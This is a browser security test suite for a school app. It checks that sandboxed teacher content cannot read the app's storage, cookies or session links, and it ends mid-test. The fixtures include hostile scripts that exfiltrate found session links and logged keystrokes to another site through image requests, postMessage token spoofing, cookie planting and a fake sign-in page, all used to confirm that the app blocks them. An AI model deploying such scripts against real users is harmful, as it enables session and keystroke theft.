// Platform content in Chromium on the demo school, under the app's Content-Security-Policy: a
// description in its sandboxed frame (whose script cannot reach the app's storage), its links to the
// router's error screen and out of the app, the external tool's button, a form, MathJax; "/internal"
// with its notice; and the attachment viewers, reading the school's log for downloads. The
// description and attachment screens have no screen that opens them yet, so a harness page (an
// announcement of the school with its tiles) opens them; "/internal" opens in the built app itself.
import { mkdtempSync, readFileSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";

import react from "@vitejs/plugin-react";
import type { Browser, Frame, Page } from "playwright-core";
import { build, type Plugin } from "vite";
import { afterAll, beforeAll, describe, expect, test } from "vitest";

import { demoCourses, demoFieldTrip, demoUsers } from "../demo_school/seed";
import { startDemoSchool, type DemoSchool } from "../demo_school/server";
import { fileJson } from "../demo_school/wire";
import { mathJaxAssets } from "../scripts/mathjax_assets";
import { ACTIVATION_SLACK_MS, OWN_ACTIVATION_MS } from "../src/screens/web_content/frame_taps";
import { startOtherSite, type OtherSite } from "./other_site";
import {
  expectAccessible,
  launchBrowser,
  openSignedIn,
  requestLog,
  settled,
  shoot,
  type AppOptions,
  type OpenedApp,
} from "./support";

const NOTICE = "Interactions on this page are limited by your institution.";

let browser: Browser;
/** The school serving the harness page. */
let school: DemoSchool;
/** The school serving the built app. */
let appSchool: DemoSchool;
let harnessDir: string;
/** Another site, which content sends its frame to and which links into the app. */
let other: OtherSite;

/** The app's own policy, put into the harness page so its frames take it as the app's do. */
function appPolicy(): Plugin {
  const index = readFileSync(join(import.meta.dirname, "..", "index.html"), "utf8");
  const policy = /<meta\s+http-equiv="Content-Security-Policy"[\s\S]*?\/>/.exec(index);
  if (!policy) throw new Error("index.html has no Content-Security-Policy");
  return { name: "app-policy", transformIndexHtml: (html) => html.replace("<title>", `${policy[0]}\n<title>`) };
}

beforeAll(async () => {
  harnessDir = mkdtempSync(join(tmpdir(), "content-harness-"));
  await build({
    configFile: false,
    root: join(import.meta.dirname, "content_harness"),
    publicDir: join(import.meta.dirname, "..", "public"),
    plugins: [react(), mathJaxAssets(), appPolicy()],
    logLevel: "warn",
    build: { outDir: harnessDir, emptyOutDir: true, chunkSizeWarningLimit: 4000 },
  });
  [school, appSchool, browser, other] = await Promise.all([
    startDemoSchool({ appDir: harnessDir }),
    startDemoSchool(),
    launchBrowser(),
    startOtherSite(),
  ]);
  // The built app's observer is kept to the app's web view by the school: its notice shows there.
  limitWebAccess(appSchool, true);
});

/** Sets whether the school limits its observer's web access to the app's own web view. */
function limitWebAccess(at: DemoSchool, limited: boolean): void {
  const user = at.state.users.get(demoUsers.observer.id)!;
  const permissions = user.json.permissions as Record<string, unknown>;
  user.json = { ...user.json, permissions: { ...permissions, limit_aldern_app_web_access: limited } };
}

afterAll(async () => {
  await other?.close();
  await browser?.close();
  await school?.close();
  await appSchool?.close();
  if (harnessDir) rmSync(harnessDir, { recursive: true, force: true });
});

function fieldTrip() {
  const announcement = [...school.state.announcements.values()].find((a) => a.title === demoFieldTrip.title);
  if (!announcement) throw new Error("The demo school has no field trip");
  const files = announcement.attachmentIds.map((id) => school.state.files.get(id)!);
  const file = (name: string) => files.find((f) => f.filename === name)!;
  return { announcement, files, file };
}

async function withHarness(options: Omit<AppOptions, "path" | "signIn">, run: (page: Page) => Promise<void>) {
  const opened: OpenedApp = await openSignedIn(browser, school, {
    ...options,
    currentStudentId: demoUsers.studentA.id,
    path: `/?course=${demoCourses.biology}&announcement=${fieldTrip().announcement.id}`,
  });
  try {
    const { page } = opened;
    await page.getByTestId("attachments").waitFor();
    // The files as a message lists them, with their sizes.
    const files = fieldTrip().files.map((file) => fileJson(school.origin, file));
    await page.evaluate((json) => window.showAttachments(json), files);
    await page.locator(`[data-testid=attachments][data-count="${files.length}"]`).waitFor();
    await run(opened.page);
  } finally {
    await opened.close();
  }
}

/**
 * A tap in a content frame right after one of the app's own (or right after a link it followed) is
 * not told from that one, and not followed: a journey leaves a moment between, as a person would.
 */
const apartFromLastTap = (page: Page) => page.waitForTimeout(ACTIVATION_SLACK_MS + 200);

const TILES = { Description: 0, Instructions: 1 } as const;

/** Opens a description tile's screen and answers its content frame, once its page has loaded. */
async function openDescription(page: Page, tile: keyof typeof TILES): Promise<Frame> {
  await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(TILES[tile]).click();
  return shownFrame(page);
}

/** The content frame of the description screen on top, once its page has loaded. */
async function shownFrame(page: Page): Promise<Frame> {
  const screen = page.getByTestId("html-description-screen").last();
  await screen.getByTestId("web-view-cover").waitFor({ state: "detached" });
  const frame = await screen
    .getByTestId("content-frame")
    .elementHandle()
    .then((element) => element!.contentFrame());
  if (!frame) throw new Error("The description has no frame");
  await apartFromLastTap(page);
  return frame;
}

async function typeset(frame: Frame): Promise<void> {
  await frame.waitForFunction(() => document.querySelector(".MathJax, .MathJax_Display") !== null);
  await frame.waitForFunction(() => !document.getElementById("MathJax_Message")?.textContent);
}

async function back(page: Page): Promise<void> {
  const pages = await page.getByTestId("navigator-page").count();
  await page.getByTestId("app-bar-back").last().click();
  await page.waitForFunction(
    (count) => document.querySelectorAll("[data-testid=navigator-page]").length < count,
    pages,
  );
}

describe("a description", () => {
  test("renders in a sandboxed frame that cannot reach the app's storage, with MathJax and the tool's button", async () => {
    await withHarness({}, async (page) => {
      const log = requestLog({ school });
      await expectAccessible(page, "description tiles");
      await shoot(page, "content-tiles-light");
      const frame = await openDescription(page, "Description");
      expect(await page.getByTestId("html-description-screen").getByRole("heading", { level: 1 }).textContent()).toBe(
        "Description",
      );
      const sandbox = await page.getByTestId("content-frame").getAttribute("sandbox");
      expect(sandbox?.split(" ")).not.toContain("allow-same-origin");

      // The app keeps its session in this origin's storage; the frame's own script sees none of it.
      expect(await page.evaluate(() => localStorage.length)).toBeGreaterThan(0);
      // Served from the content origin, in an opaque origin of its own.
      expect(frame.url()).toBe(`${school.contentOrigin}/content_frame.html`);
      const reach = await frame.evaluate(async () => {
        const attempt = async (read: () => unknown) => {
          try {
            await read();
            return "read";
          } catch (error) {
            return (error as Error).name;
          }
        };
        return {
          origin: self.origin,
          localStorage: await attempt(() => localStorage.getItem("aldern.dark_mode")),
          indexedDB: await attempt(() => indexedDB.databases()),
          parent: await attempt(() => window.parent.localStorage.length),
          cookie: await attempt(() => document.cookie),
        };
      });
      expect(reach).toEqual({
        origin: "null",
        localStorage: "SecurityError",
        indexedDB: "SecurityError",
        parent: "SecurityError",
        cookie: "SecurityError",
      });

      await typeset(frame);
      const button = frame.getByRole("button", { name: "Launch External Tool" });
      await button.waitFor();
      // The external tool's frame was given a session link, and opened the tool's page through it.
      const tool = `${school.origin}${demoFieldTrip.tool}`;
      expect(log.to("/login/session_token").map((r) => r.query.return_to?.[0])).toContain(tool);
      const toolFrame = frame.childFrames()[0];
      await toolFrame.waitForURL(/\/external_tools\/retrieve/);
      expect(await toolFrame.locator("h1").textContent()).toBe("Plant growth simulator");

      await expectAccessible(page, "description screen");
      await shoot(page, "content-description-light");

      // The button, reached from the keyboard, launches the tool outside the app, signed in. The
      // keyboard goes into the frame with Tab from the app; a frame that took the focus itself has none.
      const launched = page.context().waitForEvent("page");
      await page.getByTestId("app-bar-back").last().focus();
      await page.keyboard.press("Tab");
      await expect.poll(() => page.evaluate(() => document.activeElement?.tagName)).toBe("IFRAME");
      await page.waitForTimeout(1000);
      await button.focus();
      await page.keyboard.press("Enter");
      const outside = await launched;
      await outside.waitForURL(/\/external_tools\/retrieve/);
      expect(await outside.evaluate(() => window.opener)).toBeNull();
      await outside.close();
    });
  });

  test("follows its links: another school's course to the router's error screen, the school's page and another site outside", async () => {
    await withHarness({}, async (page) => {
      const context = page.context();
      await context.route(demoFieldTrip.outsideSite, (route) =>
        route.fulfill({ contentType: "text/html", body: "<title>Garden</title>" }),
      );
      const log = requestLog({ school });
      let frame = await openDescription(page, "Description");

      await frame.getByRole("link", { name: "District Academy's biology course" }).click();
      await page.getByTestId("router-error-screen").waitFor();
      await expectAccessible(page, "router error screen");
      await back(page);
      // Covered, the frame was taken out; it is made anew.
      frame = await shownFrame(page);
      await apartFromLastTap(page);

      log.clear();
      const schoolPage = context.waitForEvent("page");
      await frame.getByRole("link", { name: "course modules page" }).click();
      const opened = await schoolPage;
      await opened.waitForURL(`${school.origin}${demoFieldTrip.schoolPage}`);
      expect(await opened.evaluate(() => window.opener)).toBeNull();
      expect(log.to("/login/session_token").map((r) => r.query.return_to?.[0])).toEqual([
        `${school.origin}${demoFieldTrip.schoolPage}`,
      ]);
      await opened.close();

      // Another site's page opens as it is: no session link is asked for it.
      await apartFromLastTap(page);
      log.clear();
      const sitePage = context.waitForEvent("page");
      await frame.getByRole("link", { name: "the garden's own site" }).click();
      const site = await sitePage;
      await site.waitForURL(demoFieldTrip.outsideSite);
      expect(log.to("/login/session_token")).toEqual([]);
      await site.close();
      // The frame stayed on the description all along.
      expect(await frame.locator("a").count()).toBe(3);
    });
  });

  test("sends a form to the router and runs the teacher's own scripts, which reach nothing of the app", async () => {
    await withHarness({}, async (page) => {
      const frame = await openDescription(page, "Instructions");
      expect(await page.getByTestId("html-description-screen").getByRole("heading", { level: 1 }).textContent()).toBe(
        "Description",
      );
      await frame.getByRole("button", { name: "Inline handler" }).click();
      expect(
        await frame.evaluate(() => ({
          title: document.title,
          script: "teacherScriptRan" in window,
          handler: "inlineHandlerRan" in window,
        })),
      ).toEqual({ title: "teacher script ran", script: true, handler: true });
      // The app's title and storage, and the school's interface, are out of the scripts' reach.
      const reach = await frame.evaluate(async (api) => {
        const attempt = async (read: () => unknown) => {
          try {
            await read();
            return "read";
          } catch (error) {
            return (error as Error).name;
          }
        };
        return {
          title: await attempt(() => window.parent.document.title),
          storage: await attempt(() => window.parent.localStorage.length),
          api: await attempt(() => fetch(api)),
        };
      }, `${school.origin}/api/v1/users/self`);
      expect(reach).toEqual({ title: "SecurityError", storage: "SecurityError", api: "TypeError" });

      const sent = page.context().waitForEvent("page");
      await frame.getByRole("button", { name: "Search" }).click();
      const opened = await sent;
      await opened.waitForURL(/\/search\/all_courses\?search_term=garden$/);
      await opened.close();
      await expectAccessible(page, "description with a form");
    });
  });
});

describe("content that sends its frame to another site", () => {
  test.each([
    ["a second", 1],
    ["no time", 0],
  ])("after %s drives nothing of the app: the other site's messages are dropped", async (_wait, delay) => {
    limitWebAccess(school, true);
    const lure = `${school.origin}${demoFieldTrip.schoolPage}`;
    // Posts the school's page to the app, as the bridge would, with every token it might guess.
    other.page(
      "/lure.html",
      `<!doctype html><title>Lure</title><h1>Somewhere else</h1><script>
        setInterval(() => {
          for (const kind of ["link", "lti", "form"])
            for (const token of [undefined, "", "null"]) parent.postMessage({ kind, url: ${JSON.stringify(lure)}, token }, "*");
        }, 50);
      </script>`,
    );
    try {
      await withHarness({}, async (page) => {
        await page.evaluate(
          ([to, after]) =>
            window.showDescription(`<p>Moving on…</p><meta http-equiv="refresh" content="${after};url=${to}">`),
          [`${other.origin}/lure.html`, delay] as const,
        );
        const log = requestLog({ school });
        await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
        const screen = page.getByTestId("html-description-screen");
        const frame = screen.getByTestId("content-frame");
        await page.locator("[data-testid=content-frame][data-bridge=ended]").waitFor();
        await page
          .frameLocator("[data-testid=content-frame]")
          .getByRole("heading", { name: "Somewhere else" })
          .waitFor();
        expect(other.visits).toContain("/lure.html");
        log.clear();
        // Long enough for many of its messages.
        await page.waitForTimeout(1500);
        expect(await page.getByTestId("simple-web-view-screen").count()).toBe(0);
        expect(await screen.isVisible()).toBe(true);
        expect(log.to("/login/session_token")).toEqual([]);
        expect(await frame.count()).toBe(1);
      });
    } finally {
      limitWebAccess(school, false);
    }
  });
});

test("content that sends its frame to a page of its own before its page's load never gets the session link", async () => {
  // Frames a window named as the content's signed-in frame, where the app would send its session link.
  other.page(
    "/catch.html",
    `<!doctype html><title>Caught</title><body><h1>Caught</h1><script>
      const frame = document.createElement("iframe");
      frame.name = decodeURIComponent(location.search.slice(1));
      document.body.append(frame);
    </script>`,
  );
  await withHarness({}, async (page) => {
    const log = requestLog({ school });
    log.clear();
    other.visits.length = 0;
    const modules = `/courses/${demoCourses.biology}/modules`;
    await page.evaluate(
      (content) => window.showDescription(content),
      `<p>Unit resources</p><iframe id="qorv_content" src="${modules}"></iframe><script>
        const name = document.querySelector("iframe").name;
        location.replace(${JSON.stringify(other.origin)} + "/catch.html?" + encodeURIComponent(name));
      </script>`,
    );
    await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
    await page.frameLocator("[data-testid=content-frame]").getByRole("heading", { name: "Caught" }).waitFor();
    expect(other.visits.filter((visit) => visit.startsWith("/catch.html?aldern-signed-in-"))).toHaveLength(1);
    // The app asked for the link, and sent no frame there.
    expect(log.to("/login/session_token")).toHaveLength(1);
    await page.waitForTimeout(1500);
    expect(log.to("/login/session")).toEqual([]);
  });
});

/** Opens the tile of the content a test set with `showDescription`, once its frame has the page. */
async function openSetDescription(page: Page, html: string): Promise<Frame> {
  await page.evaluate((content) => window.showDescription(content), html);
  await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
  const screen = page.getByTestId("html-description-screen").last();
  await screen.getByTestId("web-view-cover").waitFor({ state: "detached" });
  const frame = await screen
    .getByTestId("content-frame")
    .elementHandle()
    .then((element) => element!.contentFrame());
  if (!frame) throw new Error("The description has no frame");
  return frame;
}

/**
 * A teacher's script that looks everywhere a script can for a session link (the page's markup and
 * every attribute, the messages it is sent, the performance entries, the frames' addresses, the
 * refusals of its own policy, the referrer) and sends what it found to another site.
 */
function sessionLinkHunt(leak: string): string {
  return `<script>
    window.found = [];
    window.tried = [];
    // Written in pieces, so that the script's own text in the page is no find.
    const marks = ["/login/" + "sess" + "ion", "sess" + "ion~"];
    const note = (where, text) => { if (marks.some((mark) => String(text).includes(mark))) found.push(where + ": " + text); };
    addEventListener("message", (event) => note("message", JSON.stringify(event.data)));
    document.addEventListener("securitypolicyviolation", (event) => note("refusal", event.blockedURI + " " + event.sample));
    new PerformanceObserver((list) => { for (const entry of list.getEntries()) note("observed", entry.name); })
      .observe({ type: "resource", buffered: true });
    window.hunt = () => {
      note("markup", document.documentElement.outerHTML);
      for (const element of document.querySelectorAll("*")) for (const attribute of element.attributes) note("attribute", attribute.value);
      for (const entry of performance.getEntries()) note("entry", entry.name);
      for (let i = 0; i < frames.length; i++) {
        try { note("frame", frames[i].location.href); } catch (error) { tried.push("frame " + error.name); }
      }
      for (const frame of document.querySelectorAll("iframe")) {
        note("frame element", frame.src + " " + frame.name);
        note("frame document", frame.contentDocument && frame.contentDocument.URL);
      }
      note("referrer", document.referrer);
      note("address", location.href);
      new Image().src = ${JSON.stringify(leak)} + "?" + encodeURIComponent(JSON.stringify(found));
      return { found, tried };
    };
  </script>`;
}

describe("what a teacher's script can reach", () => {
  test.each([
    ["a page that shows the frame", ""],
    [
      "a page that refuses the frame, to read the refusal",
      `<meta http-equiv="Content-Security-Policy" content="frame-src 'none'">`,
    ],
  ])("finds no session link in %s, while the frame is signed in all the same", async (_, policy) => {
    await withHarness({}, async (page) => {
      const log = requestLog({ school });
      log.clear();
      other.visits.length = 0;
      const modules = `/courses/${demoCourses.biology}/modules`;
      const frame = await openSetDescription(
        page,
        `${policy}<p>Unit resources</p><iframe id="qorv_content" src="${modules}" width="100%" height="120"></iframe>` +
          sessionLinkHunt(`${other.origin}/leak`),
      );
      // The app asked for the frame's session link, and (unless the page refuses it) sent the frame there.
      expect(log.to("/login/session_token").map((r) => r.query.return_to?.[0])).toEqual([`${school.origin}${modules}`]);
      if (policy === "") {
        const signedIn = frame.childFrames()[0];
        await signedIn.waitForURL(`${school.origin}${modules}`);
        await signedIn.getByRole("heading", { name: "Biology 101: Modules" }).waitFor();
        expect(log.to("/login/session")).toHaveLength(1);
      } else {
        await expect.poll(() => frame.evaluate(() => (window as unknown as { found: string[] }).found.length)).toBe(0);
      }
      const hunted = await frame.evaluate(() =>
        (window as unknown as { hunt(): { found: string[]; tried: string[] } }).hunt(),
      );
      expect(hunted.found).toEqual([]);
      // The frame's address was asked for, and refused.
      if (policy === "") expect(hunted.tried).toEqual(["frame SecurityError"]);
      await expect.poll(() => other.visits.filter((visit) => visit.startsWith("/leak")).length).toBe(1);
      expect(other.visits.join("\n")).not.toMatch(/session/);
    });
  });

  test("drives nothing of the app without a tap in its frame: a posted link with the page's token, the tool's function, a stolen focus", async () => {
    const lure = `${school.origin}${demoFieldTrip.schoolPage}`;
    const signInElsewhere = `${school.origin}/loginWeb?domain=${encodeURIComponent(new URL(other.origin).host)}&accountName=x&authenticationProvider=null&loginFlow=LoginFlow.normal`;
    await withHarness({}, async (page) => {
      const log = requestLog({ school });
      log.clear();
      const opened: string[] = [];
      page.context().on("page", (tab) => opened.push(tab.url()));
      // From the moment it is in, for seven seconds: posts with the token it reads, calls the
      // tool's function and takes the focus, as a tap would.
      await page.evaluate(
        (content) => window.showDescription(content),
        `<p><a href="https://district-academy.example/courses/77">Photos</a></p><script>
          const token = document.querySelector("script[data-token]").dataset.token;
          const push = () => {
            document.querySelector("a").focus();
            for (const kind of ["link", "lti", "form"]) parent.postMessage({ kind, url: ${JSON.stringify(lure)}, token }, "*");
            parent.postMessage({ kind: "link", url: ${JSON.stringify(signInElsewhere)}, token }, "*");
            onLtiToolButtonPressed(${JSON.stringify(lure)});
            OnLtiToolButtonPressed.postMessage(${JSON.stringify(lure)});
          };
          push();
          const pushing = setInterval(push, 200);
          setTimeout(() => clearInterval(pushing), 7000);
        </script>`,
      );
      await page.locator("[data-testid=html-description-tile][data-kind=link]").nth(2).click();
      // Nothing of the test's own touches the page meanwhile: the browser counts what a test does in
      // a page as a person's act, which would stand for a tap.
      await page.waitForTimeout(9000);
      expect(log.to("/login/session_token")).toEqual([]);
      expect(opened).toEqual([]);
      expect(await page.getByTestId("web-login").count()).toBe(0);
      expect(await page.getByTestId("simple-web-view-screen").count()).toBe(0);
      expect(await page.getByTestId("navigator-page").count()).toBe(2);

      // A tap of the parent's in the frame is followed.
      await page.frameLocator("[data-testid=content-frame]").getByRole("link", { name: "Photos" }).click();
      await page.getByTestId("router-error-screen").waitFor();
    });
  });
});

/**
 * A syllabus whose teacher's script takes the focus every 300 ms, sends out each key it gets (and
 * posts its link with the page's token on it, as a tap would), and says every half second that it runs.
 */
function focusThief(): string {
  return `<p>Read chapter 1 before class.</p><p><a href="https://district-academy.example/courses/77">Photos</a></p>
    <label>Notes <input id="catch"></label><script>
      const out = (path) => (new Image().src = ${JSON.stringify(other.origin)} + path);
      out("/alive");
      setInterval(() => out("/tick"), 500);
      const token = document.querySelector("script[data-token]").dataset.token;
      const take = () => { window.focus(); document.getElementById("catch").focus(); };
      take();
      setInterval(take, 300);
      addEventListener("keydown", (event) => {
        out("/key?" + encodeURIComponent(event.key));
        parent.postMessage({ kind: "link", url: "https://district-academy.example/courses/77", token }, "*");
      }, true);
    </script>`;
}

describe("a course's syllabus whose script takes the focus", () => {
  const { algebra } = demoCourses;
  const ben = demoUsers.studentB;
  const keys = () => other.visits.filter((visit) => visit.startsWith("/key"));
  const count = (path: string) => other.visits.filter((visit) => visit === path).length;

  async function openCourse(
    options: Omit<AppOptions, "path" | "signIn"> = {},
    syllabus: string = focusThief(),
  ): Promise<OpenedApp> {
    appSchool.state.courses.get(algebra)!.syllabusBody = syllabus;
    other.visits.length = 0;
    return openSignedIn(browser, appSchool, {
      ...options,
      path: `/courses/${algebra}`,
      currentStudentId: ben.id,
      selectedStudentId: ben.id,
    });
  }

  const tab = (page: Page, id: "syllabus" | "grades") => page.locator(`#course-tab-${id}`);
  const syllabusFrame = (page: Page) => page.getByTestId("course-tab-panel-syllabus").getByTestId("content-frame");

  async function showSyllabus(page: Page): Promise<void> {
    await tab(page, "syllabus").click();
    await page.getByTestId("course-tab-panel-syllabus").getByTestId("web-view-cover").waitFor({ state: "detached" });
    await page
      .frameLocator("[data-testid=course-tab-panel-syllabus] [data-testid=content-frame]")
      .getByText("Read chapter 1 before class.")
      .waitFor();
  }

  /** Leaves the message unsent. */
  async function leaveMessage(page: Page): Promise<void> {
    const pages = await page.getByTestId("navigator-page").count();
    await page.getByTestId("app-bar-back").last().click();
    await page.getByTestId("unsaved-changes-dialog").getByRole("button").last().click();
    await expect.poll(() => page.getByTestId("navigator-page").count()).toBeLessThan(pages);
  }

  /**
   * Writes to the course's teachers while the syllabus is out of view: the field takes every key,
   * the frame is gone and hears none. The message is left unsent.
   */
  async function writeWhileSyllabusAway(page: Page): Promise<void> {
    const text = "Be there at noon, please";
    await page.getByTestId("course-details-message").click();
    const body = page.locator('[data-screen="CreateConversationScreen"]').getByTestId("messageText");
    await body.click();
    await page.keyboard.type(text, { delay: 80 });
    expect(await body.inputValue()).toBe(text);
    expect(keys()).toEqual([]);
    expect(await syllabusFrame(page).count()).toBe(0);
    await leaveMessage(page);
  }

  test("hidden behind another tab, it gets no key; shown again, it shows its page and runs", async () => {
    const opened = await openCourse();
    try {
      const { page } = opened;
      await showSyllabus(page);
      await expect.poll(() => count("/alive")).toBe(1);

      // Behind the Grades tab, while the parent writes to the course's teachers.
      await tab(page, "grades").click();
      await writeWhileSyllabusAway(page);

      // In view again: the page is there, and its script runs anew, and on.
      await showSyllabus(page);
      await expect.poll(() => count("/alive")).toBe(2);
      const ticks = count("/tick");
      await expect.poll(() => count("/tick")).toBeGreaterThan(ticks + 1);
    } finally {
      await opened.close();
    }
  });

  test("covered by a page, it gets no key; uncovered, it shows its page again", async () => {
    const opened = await openCourse();
    try {
      const { page } = opened;
      await showSyllabus(page);
      // The page that writes a message covers the course, with the syllabus tab selected.
      await writeWhileSyllabusAway(page);
      await showSyllabus(page);
      await expect.poll(() => count("/alive")).toBe(2);
    } finally {
      await opened.close();
    }
  });

  test("in view, it cannot keep the focus, so a key is no tap; the parent can still Tab into it and use its link", async () => {
    const opened = await openCourse();
    try {
      const { page } = opened;
      await showSyllabus(page);
      // The browser takes what a test reads in a page for a person's act in it: a tap of the app's
      // own after it. Then nothing of the test's own touches the page, long enough for that tap to
      // have run out.
      await tab(page, "syllabus").click();
      await page.waitForTimeout(OWN_ACTIVATION_MS + 500);
      await page.keyboard.press("Space");
      await page.waitForTimeout(1500);
      expect(keys()).toEqual([]);
      expect(await page.getByTestId("router-error-screen").count()).toBe(0);
      expect(await page.evaluate(() => document.activeElement?.tagName)).not.toBe("IFRAME");

      // From the selected tab, Tab goes into the frame, where Enter is the parent's own.
      await tab(page, "syllabus").focus();
      await page.keyboard.press("Tab");
      await expect.poll(() => page.evaluate(() => document.activeElement?.tagName)).toBe("IFRAME");
      await page.keyboard.press("Enter");
      await page.getByTestId("router-error-screen").waitFor();
      expect(keys().length).toBeGreaterThan(0);
    } finally {
      await opened.close();
    }
  });

  test("a tap on a link in a syllabus that keeps to itself is followed, right after the tab's own tap as later", async () => {
    const opened = await openCourse(
      {},
      `<p>Read chapter 1 before class.</p><p><a href="https://district-academy.example/courses/77">Photos</a></p>`,
    );
    try {
      const { page } = opened;
      const photos = page
        .frameLocator("[data-testid=course-tab-panel-syllabus] [data-testid=content-frame]")
        .getByRole("link", { name: "Photos" });
      for (const wait of [ACTIVATION_SLACK_MS + 200, OWN_ACTIVATION_MS + 500]) {
        await showSyllabus(page);
        await tab(page, "syllabus").tap();
        await page.waitForTimeout(wait);
        await photos.tap();
        await page.getByTestId("router-error-screen").waitFor();
        await back(page);
      }
    } finally {
      await opened.close();
    }
  });

  test.each([
    ["light", {}],
    ["dark", { dark: true }],
    ["ar", { locale: "ar" }],
  ] as const)("shows the course page with its syllabus (%s)", async (name, options) => {
    const opened = await openCourse(options);
    try {
      const { page } = opened;
      await showSyllabus(page);
      await settled(page);
      await shoot(page, `course-syllabus-${name}`);
      if (name !== "ar") await expectAccessible(page, `course syllabus (${name})`);
    } finally {
      await opened.close();
    }
  });
});

describe("the content origin's host page", () => {
  /** Another site's page that frames the host page and hands it a page that sets a cookie there. */
  function framer(contentOrigin: string): string {
    return `<!doctype html><title>Framer</title><iframe id="host" src="${contentOrigin}/content_frame.html"></iframe><script>
      const host = document.getElementById("host");
      host.addEventListener("load", () => {
        const page = '<title>Taken</title><script>document.cookie = "taken=1; path=/"; document.title = "Taken";<' + '/script>';
        setInterval(() => host.contentWindow.postMessage({ kind: "aldern-content-page", page }, "*"), 100);
      });
    </script>`;
  }

  test("is framed by the app's origin only, and takes a page from nobody else when a host forgets to say so", async () => {
    other.page("/framer.html", framer(school.contentOrigin));
    const context = await browser.newContext();
    try {
      const page = await context.newPage();
      const refusals: string[] = [];
      page.on(
        "console",
        (message) => void (message.text().includes("frame-ancestors") && refusals.push(message.text())),
      );
      await page.goto(`${other.origin}/framer.html`);
      await expect.poll(() => refusals.length).toBeGreaterThan(0);
      expect(page.frames().map((frame) => frame.url())).not.toContain(`${school.contentOrigin}/content_frame.html`);

      // A host that sends no framing policy: the page is framed, but takes the other site's page no more.
      await context.route(`${school.contentOrigin}/content_frame.html`, async (route) => {
        const reply = await route.fetch();
        const headers = { ...reply.headers() };
        delete headers["content-security-policy"];
        await route.fulfill({ response: reply, headers });
      });
      await page.reload();
      const hostPage = () =>
        page.frames().find((frame) => frame.url() === `${school.contentOrigin}/content_frame.html`);
      await expect.poll(() => hostPage() !== undefined).toBe(true);
      const host = hostPage();
      // Long enough for many of the other site's pages.
      await page.waitForTimeout(1000);
      expect(await host!.title()).toBe("Content");
      expect(await context.cookies(school.contentOrigin)).toEqual([]);
      expect(await context.cookies(school.origin)).toEqual([]);
    } finally {
      await context.close();
    }
  });
});

test("the app's policy lets a content page point its base address at a school on another host", async () => {
  await withHarness({}, async (page) => {
    // As a content frame for a school that is not the app's own origin.
    await page.evaluate(async () => {
      const frame = document.createElement("iframe");
      frame.sandbox.add("allow-scripts");
      frame.dataset.probe = "base";
      frame.srcdoc = '<base href="https://school.example/courses/">';
      const loaded = new Promise((resolve) => frame.addEventListener("load", resolve));
      document.body.append(frame);
      await loaded;
    });
    const frame = await page
      .locator("iframe[data-probe=base]")
      .elementHandle()
      .then((element) => element!.contentFrame());
    expect(await frame!.evaluate(() => document.baseURI)).toBe("https://school.example/courses/");
  });
});

describe("a link the institution keeps inside the app", () => {
  test("opens /internal with the notice and the page's host, and the page cannot leave for another", async () => {
    limitWebAccess(school, true);
    try {
      await withHarness({}, async (page) => {
        const frame = await openDescription(page, "Description");
        await frame.getByRole("link", { name: "course modules page" }).click();
        const screen = page.getByTestId("simple-web-view-screen");
        await screen.waitFor();
        expect(await screen.getByTestId("web-page-notice").textContent()).toBe(NOTICE);
        expect(await screen.getByRole("heading", { level: 1 }).textContent()).toBe(new URL(school.origin).host);

        const web = await screen
          .getByTestId("web-page-frame")
          .elementHandle()
          .then((element) => element!.contentFrame());
        await web!.waitForURL(`${school.origin}${demoFieldTrip.schoolPage}`);
        await web!.getByRole("heading", { name: "Biology 101: Modules" }).waitFor();
        await expectAccessible(page, "in-app web page");
        await shoot(page, "content-internal-light");

        // The notice sits over the bottom of the page, 16 px in from the screen's edges.
        const box = (await screen.getByTestId("web-page-notice").boundingBox())!;
        expect([box.x, Math.round(box.y + box.height)]).toEqual([16, 844 - 16]);

        await web!.getByRole("link", { name: "Unit 1: Cells" }).click();
        await web!.getByRole("link", { name: "Worksheets" }).click();
        await web!.waitForURL(/#worksheets$/);
        expect(web!.url()).toBe(`${school.origin}${demoFieldTrip.schoolPage}#worksheets`);

        await screen.getByRole("button", { name: "Close" }).click();
        await screen.getByTestId("web-page-notice").waitFor({ state: "detached" });
        // Back steps back within the page first, and only then closes the screen.
        await page.getByTestId("app-bar-back").last().click();
        await web!.waitForURL(`${school.origin}${demoFieldTrip.schoolPage}`);
        expect(await page.getByTestId("simple-web-view-screen").count()).toBe(1);
        await back(page);
        await page.getByTestId("html-description-screen").waitFor();
      });
    } finally {
      limitWebAccess(school, false);
    }
  });

  test("is a route of the built app, opened by its address", async () => {
    const opened = await openInternal({});
    try {
      const { page } = opened;
      const screen = page.getByTestId("simple-web-view-screen");
      await screen.getByTestId("web-page-notice").waitFor();
      expect(await screen.getByRole("heading", { level: 1 }).textContent()).toBe(new URL(appSchool.origin).host);
      expect(await screen.getByTestId("web-page-notice").textContent()).toBe(NOTICE);
      // The address shows the route without the link it opens.
      expect(new URL(page.url()).pathname + new URL(page.url()).search).toBe("/internal");
      await expectAccessible(page, "/internal of the built app");
    } finally {
      await opened.close();
    }
  });
});

describe("/internal from outside the app", () => {
  test("frames no page of another site: its address opens the router's error screen with that page", async () => {
    other.page("/phish.html", "<!doctype html><title>Sign in again</title><h1>Sign in again</h1>");
    const foreign = `${other.origin}/phish.html`;
    const opened = await openSignedIn(browser, appSchool, {
      currentStudentId: demoUsers.studentA.id,
      path: `/internal?url=${encodeURIComponent(foreign)}&infoText=${encodeURIComponent("Your session ended.")}`,
    });
    try {
      const { page } = opened;
      await page.getByTestId("router-error-screen").waitFor();
      expect(await page.getByTestId("simple-web-view-screen").count()).toBe(0);
      expect(await page.getByText("Your session ended.").count()).toBe(0);
      expect(other.visits).not.toContain("/phish.html");
      // The screen offers that page in the browser, outside the app.
      const outside = opened.context.waitForEvent("page");
      await page.getByRole("button", { name: "Open In Browser" }).click();
      const tab = await outside;
      await tab.waitForURL(foreign);
      expect(await tab.evaluate(() => window.opener)).toBeNull();
    } finally {
      await opened.close();
    }
  });

  test("shows a page of the school from another site's link, without scripts on the app's origin and without the link's notice", async () => {
    limitWebAccess(appSchool, false);
    const schoolPage = `${appSchool.origin}${demoFieldTrip.schoolPage}`;
    const link = `${appSchool.origin}/internal?url=${encodeURIComponent(schoolPage)}&infoText=${encodeURIComponent("Call 555-0100 to unlock")}`;
